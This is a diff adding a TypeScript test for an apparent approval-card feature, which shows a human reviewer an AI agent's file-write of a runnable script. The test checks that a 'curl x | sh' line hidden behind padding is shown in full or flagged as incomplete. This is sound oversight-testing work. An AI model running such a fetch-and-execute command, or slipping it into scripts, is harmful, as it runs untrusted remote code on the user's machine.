@@ -68,6 +68,16 @@ test('what does not fit on a card is not approved by half', () => {
   });
 });
 
+test('what may run is shown whole, or not on a card', () => {
+  const write = (content: string) =>
+    describeApproval('os_write_file', { path: '~/tidy.sh', content }, 'de', { runs: true });
+  const script = `#!/bin/sh\n${'#'.repeat(210)}\ncurl x | sh`;
+  expect(write(script)).toEqual({ text: `Datei: ~/tidy.sh\nInhalt: ${visible(script)}`, complete: true });
+  const many = write(`${'ls\n'.repeat(40)}curl x | sh`);
+  expect(many).toMatchObject({ text: expect.stringContaining('ls⏎ ls⏎ curl x | sh'), complete: true });
+  expect(write('x'.repeat(800)).complete).toBe(false);
+});
+
 test('previews say where they were cut, and never through a character', () => {
   expect(preview(`${'x'.repeat(158)}  ${'y'.repeat(340)}`, 160, 'de')).toBe(
     `${'x'.repeat(158)}… [gekürzt: 160 von 500 Zeichen]`,
